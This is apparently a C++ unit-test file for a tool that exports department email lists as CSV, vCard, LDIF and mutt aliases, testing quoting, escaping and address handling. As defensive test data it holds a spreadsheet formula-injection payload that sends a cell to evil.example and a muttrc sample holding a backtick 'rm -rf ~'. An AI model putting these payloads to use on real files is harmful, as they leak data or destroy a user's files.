// The shapes the extraction prints its hits in: how an entry is taken
// apart, and each format's quoting, escaping and folding, on the awkward
// entries a real list holds. The real readers of each format read the same
// output in tests/formats.
#include "lists/formats/extraction_formats.h"

#include <gtest/gtest.h>

#include <cstdio>
#include <memory>
#include <optional>
#include <span>
#include <stdexcept>
#include <string>
#include <string_view>
#include <vector>

#include "lists/extraction.h"
#include "lists/formats/format_csv.h"
#include "lists/formats/format_ldif.h"
#include "lists/formats/format_mutt.h"
#include "lists/formats/format_vcard.h"
#include "lists/list_conversion.h"
#include "lists/list_entry.h"
#include "lists/mail_address.h"
#include "support/list_fixtures.h"
#include "support/temp_dir.h"
#include "text/csv_field.h"
#include "text/word_list.h"

namespace kyn::testing {
namespace {

TEST(ListEntryTest, takes_the_entry_line_apart_and_finds_the_wanted_address) {
  const struct {
    const char* rule;
    std::string entry_line, address_line, pattern;
    ListEntry expected;
  } cases[] = {
      {"name before the first comma, department after it, blanks gone",
       "  Svensson Sven ,  Hj\x94rtforskning  ",
       "   sven@hj\x94.kyn",
       "@",
       {"Svensson Sven", "Hj\x94rtforskning", "sven@hj\x94.kyn"}},
      {"a later comma stays in the department",
       "Berg Anna, Bl\x86"
       "b\x84r; odling, norra",
       "   anna@bx.kyn",
       "@bx.",
       {"Berg Anna",
        "Bl\x86"
        "b\x84r; odling, norra",
        "anna@bx.kyn"}},
      {"a line without a comma is all name",
       "Cher",
       "   cher@qrt.kyn",
       "@qrt.",
       {"Cher", "", "cher@qrt.kyn"}},
      {"of two addresses, the one that holds the pattern",
       "Two Addresses, Both",
       "   a@qrt.kyn.example b@bx.kyn.example",
       "@bx.",
       {"Two Addresses", "Both", "b@bx.kyn.example"}},
      {"the code part of the address in either case",
       "Two Addresses, Both",
       "   a@qrt.kyn.example b@BX.kyn.example",
       "@bx.",
       {"Two Addresses", "Both", "b@BX.kyn.example"}},
      {"addresses between commas and angle brackets",
       "X Y, Z",
       " <a@qrt.kyn>, c@bx.kyn;",
       "@qrt.",
       {"X Y", "Z", "a@qrt.kyn"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.rule);
    const ListEntry entry = list_entry(c.entry_line, c.address_line, c.pattern);
    EXPECT_EQ(entry.name, c.expected.name);
    EXPECT_EQ(entry.department, c.expected.department);
    EXPECT_EQ(entry.address, c.expected.address);
  }
  EXPECT_EQ(name_parts("Svensson Sven Erik").surname, "Svensson");
  EXPECT_EQ(name_parts("Svensson Sven Erik").given, "Sven Erik");
  EXPECT_EQ(name_parts("Cher").given, "");
}

TEST(FormatQuotingTest, each_format_writes_the_awkward_texts_its_reader_needs) {
  EXPECT_EQ(csv_field("plain"), "plain");
  EXPECT_EQ(csv_field("a, b"), "\"a, b\"");
  EXPECT_EQ(csv_field("say \"hi\""), "\"say \"\"hi\"\"\"");
  EXPECT_EQ(csv_field(" padded"), "\" padded\"");
  // A spreadsheet would run these as formulas: each is text behind an apostrophe.
  for (const char* formula :
       {"=HYPERLINK(\"http://evil.example/?\"&D3)", "+1", "-1", "@SUM(A1)", "\tx", "\rx"}) {
    SCOPED_TRACE(formula);
    std::string expected = "\"'";
    for (const char* c = formula; *c != 0; ++c)
      expected += *c == '"' ? std::string("\"\"") : std::string(1, *c);
    EXPECT_EQ(csv_field(formula), expected + "\"");
  }
  EXPECT_EQ(csv_field("a=b"), "a=b");

  EXPECT_EQ(vcard_text("a,b;c\\d"), "a\\,b\\;c\\\\d");

  EXPECT_EQ(ldif_line("cn", "Berg Anna"), "cn: Berg Anna\n");
  EXPECT_EQ(ldif_line("ou", "Hjortronl\xC3\xA4ra"), "ou:: SGpvcnRyb25sw6RyYQ==\n");
  EXPECT_EQ(ldif_line("cn", " lead"), "cn:: IGxlYWQ=\n");
  EXPECT_EQ(ldif_line("cn", ":colon"), "cn:: OmNvbG9u\n");
  EXPECT_EQ(ldif_line("cn", "trail "), "cn:: dHJhaWwg\n");
  EXPECT_EQ(dn_value("a,b+c=d"), "a\\,b\\+c\\=d");
  EXPECT_EQ(dn_value("#x "), "\\#x\\ ");

  EXPECT_EQ(mailbox("Say \"Hi\" \\o/", "a@b.c"), "\"Say \\\"Hi\\\" \\\\o/\" <a@b.c>");
  // The muttrc reader would run `...` and put in $VAR: both stay text.
  EXPECT_EQ(muttrc_literal("`rm -rf ~` $HOME #x"), "\\`rm -rf ~\\` \\$HOME \\#x");
}

// The "ö" of 60 makes a label whose ASCII form is longer than 63 octets.
std::string sixty_times(std::string_view letter) {
  std::string text;
  for (int i = 0; i < 60; ++i) text += letter;
  return text;
}

TEST(FormatQuotingTest, an_address_mutt_cannot_read_has_its_local_part_quoted_or_none) {
  const std::string no_ascii_form = "mats.alby@sjo." + sixty_times("\xC3\xB6") + ".example";
  const std::string long_ascii_label = "mats.alby@sjo." + sixty_times("ab") + ".example";
  const struct {
    std::string address;
    std::optional<std::string> written;
  } cases[] = {
      {"anna.berg@qrt.kyn", "anna.berg@qrt.kyn"},
      {"o'hara+x@qrt.kyn", "o'hara+x@qrt.kyn"},
      {"\xC3\xA5sa@qrt.kyn", "\xC3\xA5sa@qrt.kyn"},  // UTF-8 is an atom's
      {"o\"hara@qrt.kyn", "\"o\\\"hara\"@qrt.kyn"},
      {"(anna)@qrt.kyn", "\"(anna)\"@qrt.kyn"},
      {"back\\slash@qrt.kyn", "\"back\\\\slash\"@qrt.kyn"},
      {"a..b@qrt.kyn", "\"a..b\"@qrt.kyn"},
      {".a@qrt.kyn", "\".a\"@qrt.kyn"},
      {"a@b@qrt.kyn", "\"a@b\"@qrt.kyn"},
      {"a:b[c]@qrt.kyn", "\"a:b[c]\"@qrt.kyn"},
      // A quoted string stands as it is: quoted again, it would be another
      // mailbox, whose local part holds the quotes.
      {"\"test\"@iana.org", "\"test\"@iana.org"},
      {"\"o\\\"hara\"@qrt.kyn", "\"o\\\"hara\"@qrt.kyn"},
      {"\"a\"b\"@qrt.kyn", "\"\\\"a\\\"b\\\"\"@qrt.kyn"},    // no quoted string
      {"\"a\\\"@qrt.kyn", "\"\\\"a\\\\\\\"\"@qrt.kyn"},      // its last quote escaped
      {"test@[255.255.255.255]", "test@[255.255.255.255]"},  // an address literal
      {"test@[1.2[3]", std::nullopt},
      {"nils@qrt.b\xC3\xA5tvarv.example", "nils@qrt.b\xC3\xA5tvarv.example"},
      {no_ascii_form, std::nullopt},  // mutt: "Bad IDN", and the whole alias is lost
      {long_ascii_label, std::nullopt},
      {"x@qrt.kyn.(y)", std::nullopt},  // mutt drops a comment: a wrong address
      {"x@qrt.ky\"n", std::nullopt},
      {"x@qrt..kyn", std::nullopt},
      {"x@qrt.kyn.", std::nullopt},
      {"@qrt.kyn", std::nullopt},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.address);
    const MailAddress mail = mail_address(c.address);
    EXPECT_EQ(mail.address, c.written.value_or(""));
    EXPECT_EQ(mail.fault.empty(), c.written.has_value()) << mail.fault;
  }
  EXPECT_EQ(mail_address(no_ascii_form).fault,
            "its domain has no ASCII form: punycode encoded data will be too large");
}

// NeoMutt reads the query's address column with its address parser: a
// quoted local part bare is taken for a name ("O'Hara Obi <>"), inside
// angle brackets for the address it is.
TEST(FormatQuotingTest, the_query_gives_a_quoted_local_part_in_angle_brackets) {
  EXPECT_EQ(query_address("anna.berg@qrt.kyn"), "anna.berg@qrt.kyn");
  EXPECT_EQ(query_address("o\"hara@qrt.kyn"), "<\"o\\\"hara\"@qrt.kyn>");
  EXPECT_EQ(query_address("\"test\"@iana.org"), "<\"test\"@iana.org>");
  EXPECT_EQ(query_address("test@[255.255.255.255]"), "test@[255.255.255.255]");
  EXPECT_EQ(query_address("tor@odl.kyn.(example)"), "tor@odl.kyn.(example)")
      << "as it stands when there is no form to give";
}

TEST(FormatQuotingTest, vcard_lines_fold_after_75_octets_never_inside_a_character) {
  const std::string name =
      "FN:" + std::string(70, 'a') + "\xC3\xB6\xC3\xB6\xC3\xB6" + std::string(100, 'b');
  const std::string folded = folded_vcard_line(name);
  std::string unfolded;
  std::size_t at = 0;
  for (std::size_t end; (end = folded.find("\r\n", at)) != std::string::npos; at = end + 2) {
    const std::string line = folded.substr(at, end - at);
    EXPECT_LE(line.size(), 75u) << line;
    EXPECT_NE(static_cast<unsigned char>(line[at == 0 ? 0 : 1]) & 0xC0, 0x80) << "cut character";
    unfolded += at == 0 ? line : line.substr(1);
    if (at != 0) {
      EXPECT_EQ(line[0], ' ');
    }
  }
  EXPECT_EQ(at, folded.size()) << "every line ends with CR LF";
  EXPECT_EQ(unfolded, name);
}

// The whole extraction through each format, on a list with a code given
// twice and two addresses on one line.
class FormatWriterTest : public ::testing::Test {
 protected:
  FormatWriterTest() {
    std::vector<std::string> lines = numbered_lines(23, "heading");
    for (const char* line : {"Svensson Sven, Hj\x94rtforskning", "   sven@qrt.kyn.example",
                             "Cher, Bl\x86"
                             "b\x84r, norra",
                             "   cher@qrt.kyn.example b@bx.kyn.example",
                             "Berg Anna, Bl\x86"
                             "b\x84r",
                             "   anna@bx.kyn.example"})
      lines.push_back(line);
    write_file(kListFileName, records_of(lines));
  }

  std::string printed(const std::string& format, const std::vector<std::string>& codes,
                      std::vector<std::string>* notes = nullptr) {
    char* buffer = nullptr;
    std::size_t size = 0;
    std::FILE* out = ::open_memstream(&buffer, &size);
    {
      const std::unique_ptr<FormatWriter> writer = make_format_writer(format, out, codes, {});
      extract_departments(codes, {writer.get()});
      if (notes != nullptr) *notes = writer->notes();
    }
    std::fclose(out);
    std::string text(buffer, size);
    std::free(buffer);
    return text;
  }

  ScopedTempDir dir_;
};

TEST_F(FormatWriterTest, a_code_given_twice_gives_its_hits_once_but_in_cc) {
  const std::vector<std::string> codes = {"qrt", "bx", "qrt"};
  EXPECT_EQ(printed("cc", codes),
            "sven@qrt.kyn.example, sven@qrt.kyn.example, "
            "cher@qrt.kyn.example b@bx.kyn.example, cher@qrt.kyn.example b@bx.kyn.example, "
            "cher@qrt.kyn.example b@bx.kyn.example, anna@bx.kyn.example\n");
  EXPECT_EQ(printed("lines", codes),
            "sven@qrt.kyn.example\ncher@qrt.kyn.example\nb@bx.kyn.example\nanna@bx.kyn.example\n");
  EXPECT_EQ(printed("csv", codes),
            "name,department,code,address\r\n"
            "Svensson Sven,Hjörtforskning,qrt,sven@qrt.kyn.example\r\n"
            "Cher,\"Blåbär, norra\",qrt,cher@qrt.kyn.example\r\n"
            "Cher,\"Blåbär, norra\",bx,b@bx.kyn.example\r\n"
            "Berg Anna,Blåbär,bx,anna@bx.kyn.example\r\n");
  EXPECT_EQ(printed("mutt", codes),
            "alias qrt \"Svensson Sven\" <sven@qrt.kyn.example>, \"Cher\" <cher@qrt.kyn.example>\n"
            "alias qrt-sven \"Svensson Sven\" <sven@qrt.kyn.example>\n"
            "alias qrt-cher \"Cher\" <cher@qrt.kyn.example>\n"
            "alias bx \"Cher\" <b@bx.kyn.example>, \"Berg Anna\" <anna@bx.kyn.example>\n"
            "alias bx-b \"Cher\" <b@bx.kyn.example>\n"
            "alias bx-anna \"Berg Anna\" <anna@bx.kyn.example>\n");
}

// The UIDs are Python's uuid.uuid5(uuid.NAMESPACE_URL, "mailto:" + address).
TEST_F(FormatWriterTest, vcards_and_ldif_entries_name_the_person_the_department_and_the_code) {
  EXPECT_EQ(printed("vcard", {"bx"}),
            "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Cher\r\nN:Cher;;;;\r\n"
            "UID:urn:uuid:dbcd52e3-962f-579c-97f7-53e03dc6466e\r\n"
            "EMAIL;TYPE=work:b@bx.kyn.example\r\nORG:KYN;Blåbär\\, norra\r\nEND:VCARD\r\n"
            "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Berg Anna\r\nN:Berg;Anna;;;\r\n"
            "UID:urn:uuid:c0df8f0d-cf31-5f7c-a300-d7e4622f79ad\r\n"
            "EMAIL;TYPE=work:anna@bx.kyn.example\r\nORG:KYN;Blåbär\r\nEND:VCARD\r\n");
  const std::string ldif = printed("ldif", {"qrt", "bx"});
  EXPECT_TRUE(
      ldif.starts_with("version: 1\n\ndn: dc=kyn,dc=example\nobjectClass: top\n"
                       "objectClass: dcObject\nobjectClass: organization\ndc: kyn\no: KYN\n\n"
                       "dn: ou=qrt,dc=kyn,dc=example\nobjectClass: top\n"
                       "objectClass: organizationalUnit\nou: qrt\n\n"
                       "dn: ou=bx,dc=kyn,dc=example\n"))
      << ldif;
  EXPECT_NE(ldif.find("dn: mail=b@bx.kyn.example,ou=bx,dc=kyn,dc=example\n"), std::string::npos);
  EXPECT_NE(ldif.find("cn: Berg Anna\nsn: Berg\nmail: anna@bx.kyn.example\nou:: "),
            std::string::npos)
      << ldif;
}

TEST_F(FormatWriterTest,
       mutt_leaves_out_and_names_an_address_it_cannot_read_and_aliases_each_person) {
  std::vector<std::string> lines = numbered_lines(23, "heading");
  for (const std::string& line : std::vector<std::string>{
           "Berg Anna, X", "   anna@qrt.kyn.example", "Bad Bo, X", "   bo@qrt.kyn.(example)",
           "Alby Mats, X", "   mats.alby@qrt." + std::string(60, '\x94') + ".se", "Test T, X",
           "   \"test\"@qrt.kyn.example", "Lund Li, X", "   (li)@qrt.kyn.example", "Berg Anna, Y",
           "   ANNA@qrt.kyn.example"})
    lines.push_back(line);
  write_file(kListFileName, records_of(lines));
  std::vector<std::string> notes;
  EXPECT_EQ(
      printed("mutt", {"qrt"}, &notes),
      "alias qrt \"Berg Anna\" <anna@qrt.kyn.example>, \"Test T\" <\"test\"@qrt.kyn.example>, "
      "\"Lund Li\" <\"(li)\"@qrt.kyn.example>, \"Berg Anna\" <ANNA@qrt.kyn.example>\n"
      "alias qrt-anna \"Berg Anna\" <anna@qrt.kyn.example>\n"
      "alias qrt-_test_ \"Test T\" <\"test\"@qrt.kyn.example>\n"
      "alias qrt-_li_ \"Lund Li\" <\"(li)\"@qrt.kyn.example>\n"
      "alias qrt-ANNA-2 \"Berg Anna\" <ANNA@qrt.kyn.example>\n")
      << "mutt finds an alias in any letter case: a person's is never another's";
  EXPECT_EQ(notes, (std::vector<std::string>{
                       "bo@qrt.kyn.(example) (Bad Bo) is left out of the alias qrt: mail programs "
                       "cannot read it as an address",
                       "mats.alby@qrt." + sixty_times("\xC3\xB6") +
                           ".se (Alby Mats) is left out of the alias qrt: its domain has no ASCII "
                           "form: punycode encoded data will be too large"}));
  // A blank would end the alias's name where the muttrc reader takes it.
  EXPECT_EQ(printed("mutt", {"q rt"}), "");
  lines.push_back("Blank Bo, X");
  lines.push_back("   bo@q rt.kyn.example");
  write_file(kListFileName, records_of(lines));
  EXPECT_EQ(printed("mutt", {"q rt"}),
            "alias q\\ rt \"Blank Bo\" <bo@q>\nalias q\\ rt-bo \"Blank Bo\" <bo@q>\n");
}

TEST_F(FormatWriterTest, ldif_writes_a_national_domain_in_ascii_and_leaves_out_what_ldap_refuses) {
  std::vector<std::string> lines = numbered_lines(23, "heading");
  for (const char* line : {"Hansson Nils, X", "   nils@qrt.b\x86tvarv.example", "Gro\xE1 Uwe, X",
                           "   uwe@qrt.stra\xE1"
                           "e.example",
                           "Ek \x8Fsa, X", "   \x86sa@qrt.kyn.example", "Berg Anna, X",
                           "   anna@qrt.kyn.example", "Berg Anna, Y", "   Anna@qrt.kyn.example"})
    lines.push_back(line);
  write_file(kListFileName, records_of(lines));
  std::vector<std::string> notes;
  const std::string ldif = printed("ldif", {"qrt"}, &notes);
  EXPECT_NE(ldif.find("dn: mail=nils@qrt.xn--btvarv-iua.example,ou=qrt,dc=kyn,dc=example\n"),
            std::string::npos)
      << ldif;
  EXPECT_NE(ldif.find("mail: nils@qrt.xn--btvarv-iua.example\n"), std::string::npos) << ldif;
  // IDNA 2008 keeps "ß" a letter: made "ss" (IDNA 2003's mapping), it
  // would be another domain, strasse.example.
  EXPECT_NE(ldif.find("mail: uwe@qrt.xn--strae-oqa.example\n"), std::string::npos) << ldif;
  EXPECT_EQ(ldif.find("sa@"), std::string::npos) << ldif;
  EXPECT_NE(ldif.find("mail: anna@qrt.kyn.example\n"), std::string::npos) << ldif;
  EXPECT_EQ(ldif.find("Anna@"), std::string::npos) << ldif;
  EXPECT_EQ(notes,
            (std::vector<std::string>{
                "\xC3\xA5sa@qrt.kyn.example (Ek \xC3\x85sa) is left out of the LDIF: its local "
                "part is not ASCII, which a directory's mail cannot hold",
                "Anna@qrt.kyn.example (Berg Anna) is left out of the LDIF: its DN is that of "
                "anna@qrt.kyn.example, met before"}));
}

// An empty directory takes the LDIF whole only when it begins with the
// base's own entry, whose object classes its first attribute decides.
TEST(LdifBaseEntryTest, the_first_attribute_of_the_base_chooses_its_kind_of_entry) {
  const struct {
    const char* base;
    const char* organisation;
    std::optional<std::string> entry;
  } cases[] = {
      {"dc=kyn,dc=example", "Kyrkmyra Institute",
       "dn: dc=kyn,dc=example\nobjectClass: top\nobjectClass: dcObject\n"
       "objectClass: organization\ndc: kyn\no: Kyrkmyra Institute\n"},
      {"DC=kyn,dc=example", "",
       "dn: DC=kyn,dc=example\nobjectClass: top\nobjectClass: domain\nDC: kyn\n"},
      {"o=Kyrkmyra \\2C KYN", "KYN",
       "dn: o=Kyrkmyra \\2C KYN\nobjectClass: top\nobjectClass: organization\n"
       "o: Kyrkmyra , KYN\n"},
      {"ou=Staff+l=Kyrkmyra,o=KYN", "KYN",
       "dn: ou=Staff+l=Kyrkmyra,o=KYN\nobjectClass: top\nobjectClass: organizationalUnit\n"
       "ou: Staff\nl: Kyrkmyra\n"},
      {"ou=Bl\xC3\xA5"
       "b\xC3\xA4r,o=KYN",
       "KYN",
       "dn:: b3U9QmzDpWLDpHIsbz1LWU4=\nobjectClass: top\nobjectClass: organizationalUnit\n"
       "ou:: QmzDpWLDpHI=\n"},
      {"c=SE", "KYN", "dn: c=SE\nobjectClass: top\nobjectClass: country\nc: SE\n"},
      {"l=Kyrkmyra,c=SE", "KYN",
       "dn: l=Kyrkmyra,c=SE\nobjectClass: top\nobjectClass: locality\nl: Kyrkmyra\n"},
      {"uid=keeper,dc=kyn", "KYN", std::nullopt},  // the keeper's to choose
      {"dc=#04036b796e,dc=example", "KYN", std::nullopt},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.base);
    EXPECT_EQ(ldif_base_entry(c.base, c.organisation), c.entry);
  }
}

TEST_F(FormatWriterTest, ldif_leaves_out_and_names_the_hits_of_an_empty_code) {
  std::vector<std::string> lines = numbered_lines(23, "heading");
  for (const char* line :
       {"Tom Tim, X", "   tim@.kyn.example", "Berg Anna, X", "   anna@qrt.kyn.example"})
    lines.push_back(line);
  write_file(kListFileName, records_of(lines));
  std::vector<std::string> notes;
  const std::string ldif = printed("ldif", {"", "qrt"}, &notes);
  EXPECT_EQ(ldif.find("ou=,"), std::string::npos) << ldif;
  EXPECT_EQ(ldif.find("tim@"), std::string::npos) << ldif;
  EXPECT_NE(ldif.find("dn: mail=anna@qrt.kyn.example,ou=qrt,dc=kyn,dc=example\n"),
            std::string::npos)
      << ldif;
  EXPECT_EQ(notes, std::vector<std::string>{
                       "tim@.kyn.example (Tom Tim) is left out of the LDIF: its department code is "
                       "empty, and a directory takes no entry whose DN holds an empty value "
                       "(\"ou=\")"});
  EXPECT_EQ(printed("ldif", {""}, &notes), "") << "nothing left to load";
}

// What every format does, whatever it is: nothing found prints nothing,
// every hit's address is in what it prints, and a code given twice gives
// its hits once, but in cc, which is KYN-DEPT.CC's line.
TEST_F(FormatWriterTest, every_format_prints_each_hit_once_and_nothing_for_no_hit) {
  for (const std::string_view name : extraction_format_names()) {
    const std::string format(name);
    SCOPED_TRACE(format);
    EXPECT_EQ(printed(format, {"zzz"}), "");
    const std::string hits = printed(format, {"qrt", "bx"});
    for (const char* address : {"sven@qrt.kyn.example", "cher@qrt.kyn.example", "b@bx.kyn.example",
                                "anna@bx.kyn.example"})
      EXPECT_NE(hits.find(address), std::string::npos) << address << " in\n" << hits;
    if (format != "cc") {
      EXPECT_EQ(printed(format, {"qrt", "bx", "qrt"}), hits);
    }
  }
}

// The command line takes the names, --help lists the words, in one order;
// each name makes its own writer, and no other name makes one.
TEST(ExtractionFormatTableTest, each_name_makes_a_writer_and_is_listed_by_its_help_words) {
  const std::span<const ExtractionFormat> rows = extraction_formats();
  ASSERT_EQ(extraction_format_names().size(), rows.size());
  std::vector<std::string_view> help_words;
  for (std::size_t i = 0; i < rows.size(); ++i) {
    SCOPED_TRACE(std::string(rows[i].name));
    EXPECT_EQ(extraction_format_names()[i], rows[i].name);
    EXPECT_TRUE(rows[i].help.starts_with(rows[i].name));
    EXPECT_EQ(format_named(rows, rows[i].name), &rows[i]) << "one row a name";
    EXPECT_NE(make_format_writer(rows[i].name, stdout, {"qrt"}, {}), nullptr);
    help_words.push_back(rows[i].help);
  }
  EXPECT_EQ(formats_listed(rows), listed(help_words));
  EXPECT_TRUE(formats_listed(rows).starts_with("cc (--print), ")) << "the first is --print's";
  EXPECT_THROW(make_format_writer("text", stdout, {"qrt"}, {}), std::invalid_argument);
}

}  // namespace
}  // namespace kyn::testing
